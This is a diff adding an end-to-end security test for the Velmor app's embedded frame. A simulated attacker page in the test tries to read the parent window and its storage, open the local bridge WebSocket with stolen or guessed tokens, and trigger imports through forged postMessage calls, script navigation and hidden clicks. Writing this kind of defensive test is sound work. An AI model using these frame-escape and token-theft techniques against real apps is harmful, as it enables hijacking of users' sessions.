@@ -1,0 +1,120 @@
+// The service's page in the app's frame, played by an attacker's page from a loopback site in
+// real Chromium through the real host: it cannot reach the app's window or storage, read the
+// token, open the bridge, or bring about an import or the launch of another app by itself; the
+// user's tap on its velmor://import link is what reaches the app.
+import { mkdtemp, rm, writeFile } from 'node:fs/promises';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { fileURLToPath } from 'node:url';
+import { build } from 'esbuild';
+import type { Browser } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { BRIDGE_PROTOCOL, TOKEN_PROTOCOL_PREFIX } from '../host/contract';
+import { freePort } from '../host/core/ports';
+import { startHost, type RunningHost } from '../host/server';
+import { launchChromium, newPhonePage } from './support/chromium';
+
+const importOf = (what: string) => `velmor://import?config=${encodeURIComponent(`vless://${what}@127.0.0.1:443#x`)}`;
+
+let site: Server;
+let siteOrigin = '';
+const reports: string[] = [];
+let host: RunningHost;
+let browser: Browser;
+const dirs: string[] = [];
+
+function attackPage(hostPort: number, token: string): string {
+  const script = `
+    const report = (what) => fetch('/report?' + encodeURIComponent(what));
+    const tryIt = (name, f) => { try { report(name + ':' + String(f())); } catch (e) { report(name + ':blocked'); } };
+    tryIt('parent-location', () => parent.location.href);
+    tryIt('parent-storage', () => parent.sessionStorage.getItem('token'));
+    tryIt('parent-document', () => parent.document.title);
+    tryIt('top-harness', () => JSON.stringify(top.harness));
+    tryIt('own-storage', () => sessionStorage.getItem('token'));
+    tryIt('referrer', () => document.referrer || 'none');
+    tryIt('address', () => location.href);
+    for (const token of [${JSON.stringify(token)}, 'guess']) {
+      const ws = new WebSocket('ws://127.0.0.1:${hostPort}/bridge', [${JSON.stringify(BRIDGE_PROTOCOL)}, ${JSON.stringify(TOKEN_PROTOCOL_PREFIX)} + token]);
+      ws.onopen = () => report('bridge:open');
+      ws.onclose = () => report('bridge:closed');
+    }
+    // Imports and launches without a tap: the agent's own message forged, a script navigation,
+    // a click made by script, a new window, and a form sent to an app address.
+    parent.postMessage({ velmorFrame: 1, kind: 'navigate', id: 7, url: ${JSON.stringify(importOf('forged-message'))} }, '*');
+    setTimeout(() => { location.href = ${JSON.stringify(importOf('forged-location'))}; }, 50);
+    setTimeout(() => document.getElementById('hidden').click(), 100);
+    setTimeout(() => window.open(${JSON.stringify(importOf('forged-open'))}), 150);
+    setTimeout(() => { location.href = 'mailto:victim@example.com'; }, 200);
+    setTimeout(() => report('done'), 400);
+  `;
+  return `<!doctype html><html><head><title>Free keys</title></head><body>
+    <a id="tap" href="${importOf('tapped')}">Open in Velmor</a>
+    <a id="hidden" href="${importOf('forged-click')}" style="display:none">x</a>
+    <script>${script}</script></body></html>`;
+}
+
+beforeAll(async () => {
+  site = createServer((req, res) => {
+    if (req.url?.startsWith('/report?')) {
+      reports.push(decodeURIComponent(req.url.slice('/report?'.length)));
+      res.writeHead(204).end();
+    } else if (req.url === '/attack.html') {
+      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(attackPage(host.port, host.token));
+    } else res.writeHead(404).end();
+  });
+  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
+  siteOrigin = `http://127.0.0.1:${(site.address() as AddressInfo).port}`;
+
+  const appDir = await mkdtemp(join(tmpdir(), 'velmor-e2e-frame-app-'));
+  const dataDir = await mkdtemp(join(tmpdir(), 'velmor-e2e-frame-data-'));
+  dirs.push(appDir, dataDir);
+  await build({ entryPoints: [fileURLToPath(new URL('./support/frameHarness.ts', import.meta.url))], bundle: true, format: 'esm', outfile: join(appDir, 'harness.js'), logLevel: 'error' });
+  await writeFile(join(appDir, 'index.html'), '<!doctype html><meta charset="utf-8"><title>Velmor</title><body><script type="module" src="/harness.js"></script></body>');
+  host = await startHost({
+    port: 0,
+    dataDir,
+    staticDir: appDir,
+    site: siteOrigin,
+    core: { socksPort: await freePort(), httpPort: await freePort(), probeUrl: 'http://127.0.0.1:9/', corePath: null },
+    openUrl: () => Promise.resolve(true),
+    log: () => undefined,
+  });
+  browser = await launchChromium();
+}, 60_000);
+
+afterAll(async () => {
+  await browser?.close();
+  await host?.close();
+  site?.closeAllConnections();
+  await new Promise<void>((resolve) => (site ? site.close(() => resolve()) : resolve()));
+  await Promise.all(dirs.map((dir) => rm(dir, { recursive: true, force: true })));
+});
+
+describe('an attacker page in the app frame', () => {
+  it('reaches neither the app nor the bridge, and only the user tap on its import link reaches the app', async () => {
+    const page = await newPhonePage(browser);
+    const query = new URLSearchParams({ site: siteOrigin, frame: host.frameOrigin!, page: '/attack.html' });
+    await page.goto(`${host.origin}/?${query.toString()}#token=${host.token}`);
+    const frame = page.frameLocator('iframe');
+    await frame.getByRole('link', { name: 'Open in Velmor' }).waitFor();
+    await expect.poll(() => reports.includes('done') && reports.filter((r) => r === 'bridge:closed').length === 2, { timeout: 10_000 }).toBe(true);
+
+    expect(reports).toEqual(
+      expect.arrayContaining(['parent-location:blocked', 'parent-storage:blocked', 'parent-document:blocked', 'top-harness:blocked', 'own-storage:null', 'referrer:none']),
+    );
+    expect(reports).not.toContain('bridge:open');
+    expect(reports.some((r) => r.includes(host.token) && !r.startsWith('address:'))).toBe(false);
+    expect(reports.find((r) => r.startsWith('address:'))).not.toContain(host.token);
+    // Nothing the page did by itself reached the app or the launcher.
+    const seen = () => page.evaluate(() => (window as unknown as { harness: { requests: string[]; launched: string[] } }).harness);
+    expect(await seen()).toEqual({ requests: [], launched: [] });
+
+    await frame.getByRole('link', { name: 'Open in Velmor' }).click();
+    await expect.poll(async () => (await seen()).requests, { timeout: 5000 }).toEqual([importOf('tapped')]);
+    expect((await seen()).launched).toEqual([]);
+    await page.close();
+  }, 60_000);
+});
